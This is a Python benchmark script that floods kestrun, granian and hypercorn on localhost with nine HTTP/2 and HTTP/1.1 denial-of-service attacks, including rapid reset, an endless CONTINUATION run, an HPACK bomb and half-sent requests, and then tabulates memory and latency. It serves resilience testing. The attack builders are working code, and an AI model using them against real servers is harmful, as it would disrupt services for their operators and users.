"""The flood table: HTTP/2 and HTTP/1.1 abuse against `kestrun serve`, granian and hypercorn, one run.

Every server gets the same small ASGI app (a fast endpoint, a slow one that sleeps 1 s and counts its
runs, a large one) and a fresh process per attack. The attacker builds its frames with the `h2`
package (its encoder, our sockets) and writes them by hand where a flood needs frames `h2` refuses
to send (a CONTINUATION run that never ends, a header block that inflates one table entry). Per row:

- RSS of the server's process tree before, at peak (sampled every 50 ms) and `--settle` seconds
  after the attack ended (the slow handlers are over by then, and kestrun's abandoned-handler timeout);
- the p50 / max latency of a well-behaved h2c client asking the fast endpoint during the attack
  (a request that fails counts as infinite);
- the RSS once more after the application called malloc_trim(0): what is left then is held by
  the server, not merely kept by the C allocator for later;
- whether a new well-behaved client is refused once the attack ended;
- for rapid reset, slow-handler runs per second during the attack.

Attacks (RFC 9113 section 10.5 and the 2023 rapid-reset pattern):
  rapid-reset   reconnecting attackers open 100 streams on /slow, each HEADERS then RST_STREAM(CANCEL)
  reset-after-start  the same, the resets sent once a PING round trip shows every handler started
  continuation  HEADERS without END_HEADERS followed by endless CONTINUATION frames
  hpack-bomb    one 4 KiB table entry, then header blocks that name it 4,000 times (16 MB each)
  settings      SETTINGS frames as fast as the socket takes them, ACKs never read
  ping          PING frames likewise
  empty-data    an open request stream fed empty DATA frames
  zero-window   SETTINGS_INITIAL_WINDOW_SIZE 0, 100 streams asking for 1 MB each, no WINDOW_UPDATE ever
  abandoned     2,000 HTTP/1.1 connections that send half a request head and go silent

    python bench/floods.py [--seconds 3] [--settle 7] [--servers kestrun,granian,hypercorn] [--attacks a,b]

The numbers depend on the machine and what else runs on it; compare servers within one run.
"""

from __future__ import annotations

import argparse
import os
import shutil
import signal
import socket
import statistics
import subprocess
import sys
import tempfile
import threading
import time
from pathlib import Path
from typing import Callable, Optional

import h2.config
import h2.connection
import h2.events
import h2.settings

ROOT = Path(__file__).resolve().parents[1]
APP = '''
import asyncio, ctypes
runs = 0
BIG = b"x" * 1_000_000
async def app(scope, receive, send):
    global runs
    if scope["type"] == "lifespan":
        while True:
            m = await receive()
            await send({"type": m["type"] + ".complete"})
            if m["type"] == "lifespan.shutdown":
                return
    if scope["type"] != "http":
        return
    body = b"ok"
    if scope["path"] == "/runs":
        body = str(runs).encode()
    elif scope["path"] == "/slow":
        runs += 1
        await asyncio.sleep(1)
    elif scope["path"] == "/big":
        body = BIG
    elif scope["path"] == "/trim":  # hands the C heap's free pages back to the system
        try:
            body = str(ctypes.CDLL("libc.so.6").malloc_trim(0)).encode()
        except OSError:
            body = b"-1"
    await send({"type": "http.response.start", "status": 200,
                "headers": [(b"content-length", str(len(body)).encode())]})
    await send({"type": "http.response.body", "body": body})
'''

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
FRAME_HEADERS, FRAME_CONTINUATION = 0x1, 0x9
END_STREAM, END_HEADERS = 0x1, 0x4


def frame(kind: int, flags: int, sid: int, payload: bytes) -> bytes:
    return len(payload).to_bytes(3, "big") + bytes((kind, flags)) + sid.to_bytes(4, "big") + payload


def client(initial_window: Optional[int] = None) -> h2.connection.H2Connection:
    conn = h2.connection.H2Connection(h2.config.H2Configuration(client_side=True, header_encoding=None))
    if initial_window is not None:
        conn.local_settings = h2.settings.Settings(
            client=True, initial_values={h2.settings.SettingCodes.INITIAL_WINDOW_SIZE: initial_window})
    conn.initiate_connection()
    return conn


def request(path: str, method: str = "GET") -> list[tuple[str, str]]:
    return [(":method", method), (":scheme", "http"), (":path", path), (":authority", "bench")]


# ---- the attackers: each returns bytes to send once, and bytes to send again and again ----

def rapid_reset_bytes() -> tuple[bytes, bytes]:
    conn = client()
    for i in range(100):
        sid = 2 * i + 1
        conn.send_headers(sid, request("/slow"), end_stream=True)
        conn.reset_stream(sid)
    return conn.data_to_send(), b""


def literal(name: bytes, value: bytes) -> bytes:
    """RFC 7541 6.2.2: a literal never added to the table (lengths below 127)."""
    return b"\x00" + bytes((len(name),)) + name + bytes((len(value),)) + value


def literal_head(path: bytes) -> bytes:
    return b"".join(literal(n, v) for n, v in ((b":method", b"GET"), (b":scheme", b"http"), (b":path", path),
                                                (b":authority", b"bench")))


def reset_after_start_bytes() -> tuple[bytes, bytes]:
    """100 requests and a PING; the resets follow once the PING is answered (every handler started)."""
    conn = client()
    for i in range(100):
        conn.send_headers(2 * i + 1, request("/slow"), end_stream=True)
    conn.ping(b"started!")
    first = conn.data_to_send()
    for i in range(100):
        conn.reset_stream(2 * i + 1)
    return first, conn.data_to_send()


def continuation_bytes() -> tuple[bytes, bytes]:
    conn = client()
    filler = literal(b"x-filler", b"y" * 100) * 40  # decoded afresh every time
    return (conn.data_to_send() + frame(FRAME_HEADERS, 0, 1, literal_head(b"/")),
            frame(FRAME_CONTINUATION, 0, 1, filler))


def hpack_bomb_bytes() -> tuple[bytes, bytes]:
    """RFC 7541 6.2.1: one literal with incremental indexing puts a 4 KiB entry at index 62; every
    further one-byte index (0xBE) names it again: 4,000 of them decode to 16 MB."""
    conn = client()
    head = literal_head(b"/")
    seed = b"\x40\x04bomb\x7f" + _hpack_int(4096 - 127) + b"z" * 4096
    blocks = [frame(FRAME_HEADERS, END_HEADERS | END_STREAM, 1, head + seed)]
    blocks += [frame(FRAME_HEADERS, END_HEADERS | END_STREAM, 2 * i + 1, head + b"\xbe" * 4000) for i in range(1, 40)]
    return conn.data_to_send() + b"".join(blocks), b""


def _hpack_int(value: int) -> bytes:
    out = bytearray()
    while value >= 128:
        out.append(value % 128 + 128)
        value //= 128
    out.append(value)
    return bytes(out)


def settings_bytes() -> tuple[bytes, bytes]:
    conn = client()
    return conn.data_to_send(), frame(0x4, 0, 0, b"\x00\x03\x00\x00\x00\x64") * 500


def ping_bytes() -> tuple[bytes, bytes]:
    conn = client()
    return conn.data_to_send(), frame(0x6, 0, 0, b"pingping") * 500


def empty_data_bytes() -> tuple[bytes, bytes]:
    conn = client()
    conn.send_headers(1, request("/slow", "POST"))
    return conn.data_to_send(), frame(0x0, 0, 1, b"") * 500


def zero_window_bytes() -> tuple[bytes, bytes]:
    conn = client(initial_window=0)
    for i in range(100):
        conn.send_headers(2 * i + 1, request("/big"), end_stream=True)
    return conn.data_to_send(), b""


def flood(port: int, build: Callable[[], tuple[bytes, bytes]], stop: threading.Event, reconnect: bool) -> None:
    """Writes the attack's bytes; `reconnect` opens a new connection per round (rapid reset) or when
    the server closed the last one; otherwise the repeated part is written until the attack ends."""
    first, again = build()
    while not stop.is_set():
        try:
            with socket.create_connection(("127.0.0.1", port), timeout=2) as sock:
                sock.sendall(first)
                if reconnect and again:  # wait for the PING acknowledgement, then reset
                    seen = b""
                    while b"\x00\x00\x08\x06\x01" not in seen:
                        chunk = sock.recv(65536)
                        if not chunk:
                            break
                        seen = seen[-16:] + chunk
                    sock.sendall(again)
                if reconnect:
                    sock.settimeout(0.05)
                    try:
                        sock.recv(65536)
                    except OSError:
                        pass
                    continue
                sock.settimeout(0.5)
                while not stop.is_set():
                    if again:
                        sock.sendall(again)
                    else:
                        time.sleep(0.05)  # zero window: hold the connection, read nothing
        except OSError:
            time.sleep(0.01)


def abandoned(port: int, stop: threading.Event, count: int = 2000) -> None:
    socks = []
    try:
        for _ in range(count):
            if stop.is_set():
                break
            try:
                sock = socket.create_connection(("127.0.0.1", port), timeout=2)
                sock.sendall(b"GET / HTTP/1.1\r\nHost: bench\r\nX-Half: ")
                socks.append(sock)
            except OSError:
                time.sleep(0.005)
        stop.wait()
    finally:
        for sock in socks:
            sock.close()


ATTACKS: dict[str, tuple[Callable[[], tuple[bytes, bytes]] | None, int, bool]] = {
    # name: (frame builder or None for the HTTP/1.1 one, attacker threads, reconnect every round)
    "rapid-reset": (rapid_reset_bytes, 2, True),
    "reset-after-start": (reset_after_start_bytes, 2, True),
    "continuation": (continuation_bytes, 2, False),
    "hpack-bomb": (hpack_bomb_bytes, 2, True),
    "settings": (settings_bytes, 2, False),
    "ping": (ping_bytes, 2, False),
    "empty-data": (empty_data_bytes, 2, False),
    "zero-window": (zero_window_bytes, 20, False),
    "abandoned": (None, 1, False),
}


# ---- the well-behaved client and the measures ----

def h2_get(port: int, path: bytes, timeout: float = 10.0) -> Optional[bytes]:
    """One request on a fresh h2c connection; the DATA payload, or None if refused or unanswered."""
    conn = client()
    conn.send_headers(1, request(path.decode()), end_stream=True)
    body = b""
    try:
        with socket.create_connection(("127.0.0.1", port), timeout=timeout) as sock:
            sock.sendall(conn.data_to_send())
            while True:
                chunk = sock.recv(65536)
                if not chunk:
                    return None
                for event in conn.receive_data(chunk):
                    if isinstance(event, h2.events.DataReceived) and event.stream_id == 1:
                        body += event.data
                        conn.acknowledge_received_data(event.flow_controlled_length, 1)
                    elif isinstance(event, h2.events.StreamEnded) and event.stream_id == 1:
                        return body
                    elif isinstance(event, (h2.events.StreamReset, h2.events.ConnectionTerminated)):
                        return None
                sock.sendall(conn.data_to_send())
    except Exception:  # noqa: BLE001 - any failure is a refused request here
        return None


def tree_rss_kib(pid: int) -> int:
    """VmRSS of `pid` and its descendants (workers of multi-process servers)."""
    pids = [pid]
    try:
        out = subprocess.run(["ps", "-o", "pid=", "--ppid", str(pid)], capture_output=True, text=True).stdout
        pids += [int(p) for p in out.split()]
    except OSError:
        pass
    total = 0
    for p in pids:
        try:
            for line in Path(f"/proc/{p}/status").read_text().splitlines():
                if line.startswith("VmRSS:"):
                    total += int(line.split()[1])
        except OSError:
            pass
    return total


def start(name: str, app_dir: str) -> tuple[subprocess.Popen, int]:
    listener = socket.socket()
    listener.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    listener.bind(("127.0.0.1", 0))
    listener.listen(4096)
    port = listener.getsockname()[1]
    env = dict(os.environ, PYTHONPATH=os.pathsep.join([str(ROOT / "python"), app_dir]))
    quiet = {"stdout": subprocess.DEVNULL, "stderr": subprocess.DEVNULL, "start_new_session": True}
    if name == "kestrun":
        fd = listener.fileno()
        argv = [sys.executable, "-m", "kestrun", "serve", "flood_app:app", "--fd", str(fd),
                "--no-access-log", "--log-level", "error"]
        proc = subprocess.Popen(argv, env=env, pass_fds=(fd,), **quiet)  # type: ignore[call-overload]
        listener.close()
    else:
        listener.close()  # granian and hypercorn bind themselves: the port is handed on (bench only)
        if name == "granian":
            argv = ["granian", "--interface", "asgi", "--http", "auto", "--host", "127.0.0.1", "--port", str(port),
                    "--no-ws", "--log-level", "error", "flood_app:app"]
        else:
            argv = ["hypercorn", "-b", f"127.0.0.1:{port}", "--log-level", "ERROR", "flood_app:app"]
        proc = subprocess.Popen(argv, env=env, cwd=app_dir, **quiet)  # type: ignore[call-overload]
    deadline = time.monotonic() + 30
    while time.monotonic() < deadline and h2_get(port, b"/", 2.0) != b"ok":
        time.sleep(0.2)
    for _ in range(20):  # warm up: the first requests allocate what every later one reuses
        h2_get(port, b"/")
    return proc, port


def runs(port: int) -> int:
    body = h2_get(port, b"/runs")
    return int(body) if body else -1


def measure(server: str, attack: str, app_dir: str, seconds: float, settle: float) -> dict:
    build, attackers, reconnect = ATTACKS[attack]
    proc, port = start(server, app_dir)
    try:
        time.sleep(0.5)
        before = tree_rss_kib(proc.pid)
        runs_before = runs(port)
        stop = threading.Event()
        peak = [before]

        def sample() -> None:
            while not stop.is_set():
                peak[0] = max(peak[0], tree_rss_kib(proc.pid))
                time.sleep(0.05)

        workers = [threading.Thread(target=sample)]
        if build is None:
            workers.append(threading.Thread(target=abandoned, args=(port, stop)))
        else:
            workers += [threading.Thread(target=flood, args=(port, build, stop, reconnect)) for _ in range(attackers)]
        started = time.monotonic()
        for t in workers:
            t.start()
        latencies = []
        while time.monotonic() - started < seconds:
            t0 = time.monotonic()
            ok = h2_get(port, b"/", 5.0) == b"ok"
            latencies.append(time.monotonic() - t0 if ok else float("inf"))
            time.sleep(0.05)
        runs_after = runs(port)
        elapsed = time.monotonic() - started
        stop.set()
        for t in workers:
            t.join()
        time.sleep(settle)
        after = tree_rss_kib(proc.pid)
        served = h2_get(port, b"/") == b"ok"
        h2_get(port, b"/trim")  # one worker of a multi-process server: the figure is indicative there
        trimmed = tree_rss_kib(proc.pid)
        return {"server": server, "attack": attack, "before": before / 1024, "peak": peak[0] / 1024,
                "after": after / 1024, "trimmed": trimmed / 1024, "p50": statistics.median(latencies) * 1000,
                "max": max(latencies) * 1000, "served": served,
                "runs": (runs_after - runs_before) / elapsed if reconnect and build is not hpack_bomb_bytes
                and runs_after >= 0 else None}
    finally:
        try:
            os.killpg(proc.pid, signal.SIGTERM)
            proc.wait(10)
        except (ProcessLookupError, subprocess.TimeoutExpired):
            os.killpg(proc.pid, signal.SIGKILL)
            proc.wait()


def ms(value: float) -> str:
    return "refused" if value == float("inf") else f"{value:.0f}"


def main() -> None:
    parser = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
    parser.add_argument("--seconds", type=float, default=3.0, help="length of each attack")
    parser.add_argument("--settle", type=float, default=7.0, help="wait after each attack before RSS 'after'")
    parser.add_argument("--servers", default="kestrun,granian,hypercorn")
    parser.add_argument("--attacks", default=",".join(ATTACKS))
    args = parser.parse_args()
    servers = [s for s in args.servers.split(",") if s == "kestrun" or shutil.which(s)]
    rows = []
    with tempfile.TemporaryDirectory() as app_dir:
        Path(app_dir, "flood_app.py").write_text(APP)
        for attack in args.attacks.split(","):
            for server in servers:
                row = measure(server, attack, app_dir, args.seconds, args.settle)
                print(f"# {server} {attack}: {row}", file=sys.stderr, flush=True)
                rows.append(row)
    print("| attack | server | RSS before MB | peak MB | after MB | after - before | after malloc_trim MB "
          "| p50 ms | max ms | refused after | slow-handler runs/s |")
    print("|---|---|---|---|---|---|---|---|---|---|---|")
    for r in rows:
        runs_text = "" if r["runs"] is None else f"{r['runs']:.0f}"
        print(f"| {r['attack']} | {r['server']} | {r['before']:.1f} | {r['peak']:.1f} | {r['after']:.1f} "
              f"| {r['after'] - r['before']:+.1f} | {r['trimmed']:.1f} | {ms(r['p50'])} | {ms(r['max'])} | "
              f"{'no' if r['served'] else 'YES'} | {runs_text} |")


if __name__ == "__main__":
    main()
